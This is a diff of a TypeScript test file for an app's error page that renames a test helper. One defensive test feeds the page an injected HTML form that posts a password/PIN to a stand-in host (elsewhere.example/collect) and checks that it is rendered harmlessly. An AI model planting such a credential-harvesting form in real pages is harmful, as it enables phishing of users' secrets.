@@ -4,11 +4,11 @@
 import { describe, expect, it } from "vitest";
 import { ANDROID, createTestApp } from "../../../testing/testApp";
 
-const sameDeviceApp = () => createTestApp({}, ANDROID, { sameDevice: true });
+const oneDeviceApp = () => createTestApp({}, ANDROID, { oneDevice: true });
 
 describe("the error page", () => {
   it("shows a hostile portal text as formatted text, with no form, field, button, picture or link", () => {
-    const t = sameDeviceApp();
+    const t = oneDeviceApp();
     t.errorPage?.prepareView(
       '<p>Bitte <b>erneut</b> anmelden:</p><form action="https://elsewhere.example/collect" method="post">' +
         '<input type="password" name="pin"><button>Senden</button></form>' +
@@ -31,7 +31,7 @@ describe("error page of the same-device mode", () => {
     [80, ""],
     [null, ""],
   ])("code %s shows %j", (code, line) => {
-    const t = sameDeviceApp();
+    const t = oneDeviceApp();
     t.errorPage?.prepareView("Vorgang <b>abgelaufen</b>", code);
     const page = document.getElementById("errorPage");
     expect(page?.querySelector('[data-mark="errorPage.code"]')?.textContent).toBe(line);
@@ -39,7 +39,7 @@ describe("error page of the same-device mode", () => {
   });
 
   it("the back button and 'Zurück zum Browser' end the same-device session", () => {
-    const t = sameDeviceApp();
+    const t = oneDeviceApp();
     let active = true;
     const seen: string[] = [];
     Object.assign(t.oneDevice, {
